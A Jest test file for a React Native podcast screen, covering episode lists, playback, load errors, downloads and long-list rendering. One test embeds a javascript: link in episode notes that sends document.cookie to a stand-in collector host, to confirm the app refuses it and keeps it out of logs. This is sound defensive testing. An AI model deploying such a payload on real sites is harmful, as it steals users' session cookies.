import { StyleSheet } from 'react-native';
import { act, cleanup, fireEvent, render, screen, within } from '@testing-library/react-native';
import type { ReactTestInstance } from 'react-test-renderer';
import { NavigationContainer } from '@react-navigation/native';
import { createNativeStackNavigator } from '@react-navigation/native-stack';
import { SafeAreaProvider } from 'react-native-safe-area-context';
import { ServicesContext } from '@/app/ServicesContext';
import { fakeServices } from '@/app/testing/fakeServices';
import type { Services } from '@/app/servicesRecord';
import { UrlLaunchError } from '@/platform/urlOpener/urlOpener';
import { testAppConfig, testPodcast, testStyle } from '@/config/testing/fixtures';
import { createPlayerWorld, type PlayerWorld } from '@/player/testing/playerWorld';
import { createRecordingDebugLog } from '@/lib/debugLog';
import { TimeoutError } from '@/platform/http/errors';
import { PLAYER_ERROR } from '@/player/PlaybackService';
import type { Podcast } from './feed/podcast';
import type { PodcastRepository } from './podcastRepository';
import { PodcastScreen } from './PodcastScreen';
import { EPISODE_ROW_PITCH } from './components/EpisodeTile';
import { DOWNLOAD_TEXTS } from './downloads/downloadTexts';
import { createFakeDownloads, downloading, storedEpisode } from './testing/fakeDownloads';
import type { EpisodeDownloadsApi } from './downloads/types';
import { createEpisodeDownloads } from './downloads/episodeDownloads';
import { createFakeEpisodeDisk, createFakeEpisodeStore } from '@/platform/episodeStore/fake';
import { createFakeHttp } from '@/platform/http/fake';

const ROUTE = '/podcast_1600000002_cccccccccc';
const ONE = 'https://example.com/1.mp3';
const TWO = 'https://example.com/2.mp3';
const SHOW: Podcast = {
  title: 'Morning Notes',
  description: 'Notes <b>for</b> mornings',
  author: 'Studio',
  explicit: false,
  subscribed: false,
  notify: false,
  episodes: [
    { title: 'Open Windows', enclosure: { url: ONE }, itunesDescription: '<p>Birdsong &amp; a sweeper</p>', pubDate: 'Mon, 24 Jun 2024 07:00:00 +0000', notes: '<p>At 0:05 the bell</p>' },
    { title: 'Kettle', enclosure: { url: TWO }, pubDate: 'last Tuesday' },
  ],
};
const Stack = createNativeStackNavigator();

async function openScreen(
  repository: PodcastRepository,
  withDownloads: EpisodeDownloadsApi | ((world: PlayerWorld) => EpisodeDownloadsApi) = createFakeDownloads(),
  overrides: Partial<Services> = {},
): Promise<{ world: PlayerWorld; log: ReturnType<typeof createRecordingDebugLog> }> {
  const world = createPlayerWorld({ tracks: { [ONE]: { duration: 60_000 }, [TWO]: { duration: 60_000 } } });
  const downloads = typeof withDownloads === 'function' ? withDownloads(world) : withDownloads;
  const activity = testPodcast(ROUTE, { title: 'Morning Notes' });
  const log = createRecordingDebugLog();
  const services = fakeServices(testAppConfig([{ activity, cards: {} }], { homeRoute: ROUTE }), { player: world.env, activePlayerMarker: world.marker, log, downloads, ...overrides });
  render(
    <SafeAreaProvider>
      <ServicesContext.Provider value={services}>
        <NavigationContainer initialState={{ index: 1, routes: [{ name: 'home' }, { name: ROUTE }] }}>
          <Stack.Navigator screenOptions={{ headerShown: false }}>
            <Stack.Screen name="home">{() => null}</Stack.Screen>
            <Stack.Screen name={ROUTE}>{() => <PodcastScreen activity={activity} repository={repository} fileCache={{ lookup: async () => undefined }} />}</Stack.Screen>
          </Stack.Navigator>
        </NavigationContainer>
      </ServicesContext.Provider>
    </SafeAreaProvider>,
  );
  await act(async () => {});
  return { world, log };
}

describe('the podcast screen', () => {
  it('lists the episodes under the header, with plain summaries and dates', async () => {
    const { log } = await openScreen({ fetchPodcast: async () => SHOW });
    expect(log.lines).toContain('get podcast activity');
    expect(screen.getByText('Episodes')).toBeTruthy();
    expect(screen.getByText('Notes <b>for</b> mornings')).toBeTruthy();
    expect(screen.getByText('No cover image')).toBeTruthy();
    expect(screen.getByLabelText('Open Windows')).toBeTruthy();
    expect(screen.getByText('Birdsong & a sweeper')).toBeTruthy();
    expect(screen.getByText('24 Jun 2024')).toBeTruthy();
    // Not in RSS date form: shown as it came.
    expect(screen.getByText('last Tuesday')).toBeTruthy();
  });

  it('plays a tapped episode in a new list, from that episode', async () => {
    const { world } = await openScreen({ fetchPodcast: async () => SHOW });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Kettle'));
      await world.clock.advance(100);
    });
    expect(screen.getByTestId('episode-player')).toBeTruthy();
    expect(world.marker.get()).toBe(ROUTE);
    expect(world.service().engine.playing).toBe(true);
    expect(world.service().engine.currentIndex).toBe(1);
    expect(screen.getByLabelText('Pause')).toBeTruthy();
  });

  it('moves the playing list to another tapped episode without starting a new one', async () => {
    const { world } = await openScreen({ fetchPodcast: async () => SHOW });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Open Windows'));
      await world.clock.advance(100);
    });
    const first = world.service();
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Back'));
      await world.clock.advance(100);
    });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Kettle'));
      await world.clock.advance(100);
    });
    expect(world.service()).toBe(first);
    expect(first.engine.currentIndex).toBe(1);
    expect(first.engine.playing).toBe(true);
  });

  it('shows a failed load in the error panel, and "Try again" loads again', async () => {
    let fail = true;
    await openScreen({ fetchPodcast: async () => (fail ? Promise.reject(new TimeoutError('slow')) : SHOW) });
    expect(screen.getByText('Network error')).toBeTruthy();
    expect(screen.getByText('Failed to download podcast.')).toBeTruthy();
    fail = false;
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Try again'));
    });
    expect(screen.getByLabelText('Open Windows')).toBeTruthy();
  });

  it('logs only the scheme of a notes link that cannot be opened', async () => {
    const script = "javascript:fetch('https://collector.example/?c='+document.cookie)";
    const notes = `<p>See <a href="${script}">the show page</a></p>`;
    const show: Podcast = { ...SHOW, episodes: [{ ...SHOW.episodes[0]!, notes }] };
    const refuse = { open: async (url: string) => Promise.reject(new UrlLaunchError(url)), openOwn: async (url: string) => Promise.reject(new UrlLaunchError(url)) };
    const { world, log } = await openScreen({ fetchPodcast: async () => show }, createFakeDownloads(), { urlOpener: refuse });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Open Windows'));
      await world.clock.advance(100);
    });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Playlist'));
      await world.clock.advance(500);
    });
    // The pager draws its pages once it knows its width.
    const pager = screen.getByTestId('episode-pager', { includeHiddenElements: true });
    await act(async () => {
      fireEvent(pager.children[0] as ReactTestInstance, 'layout', { nativeEvent: { layout: { width: 320, height: 240 } } });
    });
    await act(async () => {
      fireEvent.press(screen.getByText('the show page', { includeHiddenElements: true }));
    });
    expect(log.lines).toContain("It's not possible to use a javascript: address in podcast episode notes.");
    expect(log.lines.filter((line) => line.includes('collector') || line.includes('cookie'))).toEqual([]);
  });

  it('shows a stored copy given in place of a failed download, and says so in the snack bar', async () => {
    await openScreen({
      fetchPodcast: async (_url, options) => {
        options?.onStaleCopy?.(new TimeoutError('slow'));
        return SHOW;
      },
    });
    expect(screen.getByLabelText('Open Windows')).toBeTruthy();
    expect(screen.getByText('Failed to download podcast. Showing the copy saved earlier.')).toBeTruthy();
  });

  it('shows the error icon in place of a cover that cannot be loaded', async () => {
    await openScreen({ fetchPodcast: async () => ({ ...SHOW, podcastCoverUrl: 'https://example.com/cover.jpg' }) });
    expect(screen.queryByTestId('podcast-cover-error')).toBeNull();
    await act(async () => {
      fireEvent(screen.getByLabelText('Cover'), 'error', { nativeEvent: { error: 'offline' } });
    });
    expect(screen.getByTestId('podcast-cover-error')).toBeTruthy();
    expect(screen.queryByLabelText('Cover')).toBeNull();
  });

  it('an episode that cannot be opened shows the player error for 4 seconds and Play, and says it again on the next try', async () => {
    const offline: Podcast = { ...SHOW, episodes: [{ title: 'Gone', enclosure: { url: 'https://example.com/gone.mp3' } }] };
    const { world } = await openScreen({ fetchPodcast: async () => offline });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Gone'));
      await world.clock.advance(100);
    });
    // The engine tries the file once the service is up.
    await act(async () => {
      await world.clock.advance(100);
    });
    expect(screen.getByTestId('snack-bar')).toHaveTextContent(PLAYER_ERROR.message);
    expect(screen.getByLabelText('Play')).toBeTruthy();
    expect(screen.queryByLabelText('Pause')).toBeNull();
    await act(async () => {
      await world.clock.advance(3900);
    });
    expect(screen.getByTestId('snack-bar')).toBeTruthy();
    await act(async () => {
      await world.clock.advance(200);
    });
    expect(screen.queryByTestId('snack-bar')).toBeNull();

    await act(async () => {
      fireEvent.press(screen.getByLabelText('Play'));
      await world.clock.advance(100);
    });
    await act(async () => {
      await world.clock.advance(100);
    });
    expect(screen.getByTestId('snack-bar')).toHaveTextContent(PLAYER_ERROR.message);
    expect(screen.getByLabelText('Play')).toBeTruthy();
  });

  it('goes back from an episode to the list, and from the list off the screen', async () => {
    const { world } = await openScreen({ fetchPodcast: async () => SHOW });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Kettle'));
      await world.clock.advance(100);
    });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Back'));
    });
    expect(screen.queryByTestId('episode-player')).toBeNull();
    expect(screen.getByLabelText('Kettle')).toBeTruthy();
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Back'));
    });
    expect(screen.queryByLabelText('Kettle')).toBeNull();
    // Playback goes on after the screen closed.
    expect(world.service().engine.playing).toBe(true);
  });
});

describe('the episode page moving to another episode', () => {
  it('stays the same page, playing on, and one Back still returns to the list', async () => {
    const { world } = await openScreen({ fetchPodcast: async () => SHOW });
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Open Windows'));
      await world.clock.advance(100);
    });
    const page = screen.getByTestId('episode-player');
    const service = world.service();
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Next track'));
      await world.clock.advance(3_000);
    });
    expect(screen.getByTestId('now-playing-title')).toHaveTextContent('Kettle');
    expect(screen.getByTestId('episode-player')).toBe(page);
    expect(world.service()).toBe(service);
    expect(service.engine.currentIndex).toBe(1);
    expect(service.engine.playing).toBe(true);
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Back'));
    });
    expect(screen.queryByTestId('episode-player')).toBeNull();
    expect(screen.getByLabelText('Kettle')).toBeTruthy();
  });
});

describe('downloads on the podcast screen', () => {
  const FAILURE = { url: ONE, title: 'Open Windows', message: DOWNLOAD_TEXTS.incomplete };
  const snackBars = () => screen.queryAllByTestId('snack-bar');
  /** The colour of the bar around a snack bar's text. */
  function barColour(text: ReactTestInstance): unknown {
    for (let node = text.parent; node !== null; node = node.parent) {
      const colour: unknown = typeof node.type === 'string' ? StyleSheet.flatten(node.props.style)?.backgroundColor : undefined;
      if (colour !== undefined) return colour;
    }
    return undefined;
  }

  it('reads the record of earlier downloads when it opens', async () => {
    const downloads = createFakeDownloads({ loaded: false });
    await openScreen({ fetchPodcast: async () => SHOW }, downloads);
    expect(downloads.calls).toContainEqual({ command: 'load' });
  });

  it('tells a failed download in an error snack bar over the list, for 4 seconds', async () => {
    const downloads = createFakeDownloads();
    const { world } = await openScreen({ fetchPodcast: async () => SHOW }, downloads);
    act(() => downloads.fail(FAILURE));
    expect(snackBars()).toHaveLength(1);
    expect(snackBars()[0]).toHaveTextContent(DOWNLOAD_TEXTS.incomplete);
    expect(barColour(snackBars()[0]!)).toBe(testStyle.colorScheme.error);
    await act(async () => {
      await world.clock.advance(4100);
    });
    expect(snackBars()).toHaveLength(0);
  });

  it('with an episode open, tells a failure once, on the episode page, whose action follows the episode at the current position', async () => {
    const downloads = createFakeDownloads();
    downloads.setEntry(TWO, downloading(50, 200));
    const { world } = await openScreen({ fetchPodcast: async () => SHOW }, downloads);
    await act(async () => {
      fireEvent.press(screen.getByLabelText('Kettle'));
      await world.clock.advance(100);
    });
    const pageAction = () => screen.getByTestId('episode-page-download');
    expect(pageAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.cancel);
    expect(within(pageAction()).getByTestId('download-percent')).toHaveTextContent('25%');

    act(() => downloads.fail(FAILURE));
    expect(snackBars()).toHaveLength(1);
    expect(within(screen.getByTestId('episode-player')).getByTestId('snack-bar')).toHaveTextContent(DOWNLOAD_TEXTS.incomplete);

    await act(async () => {
      fireEvent.press(screen.getByLabelText('Previous track'));
      await world.clock.advance(100);
    });
    expect(pageAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.download);
    await act(async () => {
      fireEvent.press(pageAction());
    });
    expect(downloads.calls).toContainEqual({ command: 'start', episode: { url: ONE, feedUrl: expect.any(String), title: 'Open Windows' } });
  });
});

describe('removing a download from a tile', () => {
  /** The app's downloads over a device that holds episode ONE, on the world's clock. */
  function withStoredEpisode() {
    const disk = createFakeEpisodeDisk();
    disk.records.set(ONE, storedEpisode(ONE, 3));
    disk.bodies.set(ONE, new Uint8Array([0x49, 0x44, 0x33]));
    const store = createFakeEpisodeStore({ http: createFakeHttp(), now: () => 0, disk });
    return { disk, make: (world: PlayerWorld) => createEpisodeDownloads({ store, log: createRecordingDebugLog(), clock: world.clock }) };
  }
  const tileAction = () => screen.getByTestId('episode-download-0');
  const snackBars = () => screen.queryAllByTestId('snack-bar');

  it('offers Undo in the snack bar, which keeps the download', async () => {
    const { disk, make } = withStoredEpisode();
    const { world } = await openScreen({ fetchPodcast: async () => SHOW }, make);
    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.remove);
    await act(async () => {
      fireEvent.press(tileAction());
    });
    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.download);
    expect(snackBars()[0]).toHaveTextContent(DOWNLOAD_TEXTS.removed);
    await act(async () => {
      await world.clock.advance(3_900);
    });
    await act(async () => {
      fireEvent.press(screen.getByText(DOWNLOAD_TEXTS.undo));
    });
    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.remove);
    expect(snackBars()).toHaveLength(0);
    await act(async () => {
      await world.clock.advance(10_000);
    });
    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.remove);
    expect(disk.records.has(ONE)).toBe(true);
  });

  it('removes the copy once the snack bar has gone without Undo', async () => {
    const { disk, make } = withStoredEpisode();
    const { world } = await openScreen({ fetchPodcast: async () => SHOW }, make);
    await act(async () => {
      fireEvent.press(tileAction());
    });
    await act(async () => {
      await world.clock.advance(3_900);
    });
    expect(disk.records.has(ONE)).toBe(true);
    await act(async () => {
      await world.clock.advance(200);
    });
    expect(snackBars()).toHaveLength(0);
    expect(disk.records.has(ONE)).toBe(false);
    expect(tileAction().props.accessibilityLabel).toBe(DOWNLOAD_TEXTS.download);
  });
});

describe('the episode list of a long feed', () => {
  const COUNT = 5_000;
  const VIEW = { width: 400, height: 800 };
  const HEADER = 300;
  const LONG: Podcast = { ...SHOW, episodes: Array.from({ length: COUNT }, (_, i) => ({ title: `Episode ${i}`, enclosure: { url: `https://example.com/${i}.mp3` } })) };
  const ROW_ID = /^episode-(\d+)$/;
  /** A few screens' worth: five around the visible one, with a row cut at either end. */
  const MOST_ROWS = Math.ceil((5 * VIEW.height) / EPISODE_ROW_PITCH) + 1;

  // The list batches its drawing on timers. The screen is closed while they are still fake: closed
  // after real timers are back, the list's pending batches never let the closing finish.
  beforeEach(() => jest.useFakeTimers());
  afterEach(() => {
    cleanup();
    jest.useRealTimers();
  });

  const drawnRows = () => screen.UNSAFE_root.findAll((node) => typeof node.type === 'string' && ROW_ID.test(String(node.props.testID ?? '')));
  const indexOf = (row: ReactTestInstance) => Number(ROW_ID.exec(String(row.props.testID))![1]);

  /** The host view around `node` that reports its layout: the list's cell of a row, or the header's box. */
  function layoutBox(node: ReactTestInstance): ReactTestInstance {
    let box: ReactTestInstance | null = node.parent;
    while (box !== null && !(typeof box.type === 'string' && typeof box.props.onLayout === 'function')) box = box.parent;
    if (box === null) throw new Error(`nothing reports the layout of ${String(node.props.testID)}`);
    return box;
  }

  /** Lays out what is drawn as a screen of `VIEW` would, until the list stops drawing more. */
  async function layOut(scrollTo: number): Promise<void> {
    const list = screen.getByTestId('episode-list');
    const contentHeight = HEADER + COUNT * EPISODE_ROW_PITCH;
    const layout = (x: number, y: number, width: number, height: number) => ({ nativeEvent: { layout: { x, y, width, height } } });
    fireEvent(list, 'layout', layout(0, 0, VIEW.width, VIEW.height));
    fireEvent(layoutBox(screen.getByText('Episodes')), 'layout', layout(0, 0, VIEW.width, HEADER));
    fireEvent(list, 'contentSizeChange', VIEW.width, contentHeight);
    fireEvent.scroll(list, {
      timeStamp: Date.now(),
      nativeEvent: { contentOffset: { x: 0, y: scrollTo }, contentSize: { width: VIEW.width, height: contentHeight }, layoutMeasurement: VIEW, zoomScale: 1 },
    });
    let drawn = '';
    for (let round = 0; round < 100 && drawn !== drawnRows().map(indexOf).join(); round++) {
      drawn = drawnRows().map(indexOf).join();
      for (const row of drawnRows()) fireEvent(layoutBox(row), 'layout', layout(0, HEADER + indexOf(row) * EPISODE_ROW_PITCH, VIEW.width, EPISODE_ROW_PITCH));
      await act(async () => {
        jest.advanceTimersByTime(100);
      });
    }
  }

  it.each([
    ['at the top', 0, 0],
    ['halfway down', HEADER + 2_500 * EPISODE_ROW_PITCH, 2_500],
  ])('draws a few screens of rows around the visible ones %s', async (_where, offset, firstVisible) => {
    await openScreen({ fetchPodcast: async () => LONG });
    // The rows drawn before anything is laid out stay, for a jump back to the top.
    const first = new Set(drawnRows().map(indexOf));
    await layOut(offset);
    const shown = drawnRows().map(indexOf);
    expect(shown).toContain(firstVisible);
    expect(shown).toContain(firstVisible + Math.floor(VIEW.height / EPISODE_ROW_PITCH) - 1);
    const around = shown.filter((index) => !first.has(index));
    expect(around.length).toBeLessThanOrEqual(MOST_ROWS);
    expect(Math.max(...around) - Math.min(...around)).toBeLessThan(MOST_ROWS);
  });
});
